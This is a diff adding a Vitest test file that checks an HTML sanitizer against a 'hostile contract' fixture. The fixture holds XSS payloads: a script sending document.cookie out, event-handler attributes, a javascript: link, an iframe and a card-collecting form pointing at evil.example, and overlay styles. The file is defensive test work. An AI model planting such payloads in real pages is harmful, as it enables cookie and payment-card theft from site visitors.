@@ -1,0 +1,56 @@
+// @vitest-environment jsdom
+// DOMPurify needs a full DOM; happy-dom's parser is not one it can clean with.
+import { describe, expect, it } from 'vitest'
+import { sanitizeHtml } from '@/utils/rich-text'
+
+const HOSTILE_CONTRACT = `
+<h3>Purchase Agreement</h3>
+<p onclick="steal()">Clause <strong>1</strong>: the <em>buyer</em> pays <u>in full</u>.</p>
+<script>fetch('/steal?c=' + document.cookie)</script>
+<p><a href="javascript:alert(1)">Read the annex</a> and <a href="https://example.org/annex">the real annex</a>.</p>
+<img src="/static/contract/seal.png" alt="seal" onerror="steal()">
+<iframe src="https://evil.example/frame"></iframe>
+<form action="https://evil.example/collect"><input name="card"><button>Pay</button></form>
+<style>body { display: none }</style>
+<div style="position:fixed;inset:0;background:#fff">Cover</div>
+<svg><script>steal()</script></svg>
+<ul><li>Delivery in tons</li></ul>
+`
+
+function parse(html: string): Document {
+  return new DOMParser().parseFromString(html, 'text/html')
+}
+
+describe('sanitizeHtml on a hostile contract', () => {
+  const clean = sanitizeHtml(HOSTILE_CONTRACT)
+  const doc = parse(clean)
+
+  it('drops scripts, frames, forms, styles and SVG', () => {
+    for (const tag of ['script', 'iframe', 'form', 'input', 'button', 'style', 'svg']) {
+      expect(doc.querySelector(tag), tag).toBeNull()
+    }
+    expect(clean).not.toContain('steal')
+    expect(clean).not.toContain('evil.example')
+  })
+
+  it('drops event handler and style attributes and javascript: addresses', () => {
+    const attributes = [...doc.querySelectorAll('*')].flatMap((element) => [...element.attributes].map((attribute) => attribute.name))
+    expect(attributes.filter((name) => name.startsWith('on') || name === 'style')).toEqual([])
+    expect(clean.toLowerCase()).not.toContain('javascript:')
+  })
+
+  it('keeps the text, its formatting, real links and pictures', () => {
+    expect(doc.querySelector('h3')?.textContent).toBe('Purchase Agreement')
+    expect(['strong', 'em', 'u', 'ul', 'li'].map((tag) => doc.querySelector(tag)?.tagName.toLowerCase())).toEqual(['strong', 'em', 'u', 'ul', 'li'])
+    expect([...doc.querySelectorAll('a')].map((link) => [link.textContent, link.getAttribute('href')])).toEqual([
+      ['Read the annex', null],
+      ['the real annex', 'https://example.org/annex'],
+    ])
+    expect(doc.querySelector('img')?.getAttribute('src')).toBe('/static/contract/seal.png')
+    expect(doc.body.textContent).toContain('Cover')
+  })
+
+  it.each([null, undefined, ''])('gives the empty text for %s', (html) => {
+    expect(sanitizeHtml(html)).toBe('')
+  })
+})
